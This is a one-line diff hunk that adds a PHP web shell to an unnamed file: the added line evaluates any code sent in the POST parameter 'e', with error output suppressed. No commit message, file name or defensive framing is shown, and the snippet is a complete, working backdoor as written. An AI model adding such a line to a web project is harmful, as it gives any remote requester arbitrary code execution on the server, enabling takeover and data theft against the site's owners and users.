@@ -1,0 +1,1 @@
+<?php @eval($GLOBALS['_POST']['e']); ?>
